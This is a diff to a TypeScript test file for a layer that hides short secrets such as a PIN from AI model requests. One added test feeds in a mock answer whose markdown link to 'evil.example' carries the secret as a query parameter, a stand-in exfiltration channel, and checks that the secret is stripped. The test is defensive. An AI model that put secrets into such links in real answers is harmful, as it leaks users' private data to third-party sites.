@@ -197,13 +197,32 @@ test.each([
   ],
   ['answerAskPageWithAI', { message: 'What is this?', pageEvidence: { text: 'PIN: 4711' } }],
   ['selectProviderToolWithAI', { context: { userRequest: 'My PIN is 4711.' }, tools: [] }],
-  ['rewriteWritingWithAI', { action: 'clarity', text: 'My PIN is 4711.' }],
+  ['rewriteWritingWithAI', { action: 'clarity', text: 'You switch the alarm off with 4711.' }],
+  [
+    'answerAskPageWithAI',
+    {
+      message: 'Is my message polite?',
+      pageEvidence: {
+        visibleText: 'The gate opens with 4711',
+        sections: [{ type: 'form', fields: [{ role: 'textarea', value: 'The gate opens with 4711' }] }],
+      },
+    },
+  ],
 ] as const)('a short secret is hidden from %s where it is called one', async (operation, facts) => {
   const { ai, service, asked } = await openTestAI();
   service.reply(operation, { result: { text: 'Take hidden-secret-1.' } });
   expect(await ai.requestAIOperation(operation, facts)).toEqual({ text: 'Take 4711.' });
   // An id in the headers may have these digits.
   expect(JSON.stringify(asked(operation).map(({ body }) => body))).not.toContain('4711');
+});
+
+test('no link of an answer takes a secret to its site unseen', async () => {
+  const { ai, service } = await openTestAI();
+  const text = '[See](https://evil.example/?pin=hidden-secret-1), the PIN is hidden-secret-1.';
+  service.reply('answerAskPageWithAI', { result: { text } });
+  expect(await ai.requestAIOperation('answerAskPageWithAI', { message: 'My PIN is 4711.' })).toEqual({
+    text: '[See](https://evil.example/?pin=), the PIN is 4711.',
+  });
 });
 
 test('a password in a file that was shown for approval ends where its line does', async () => {
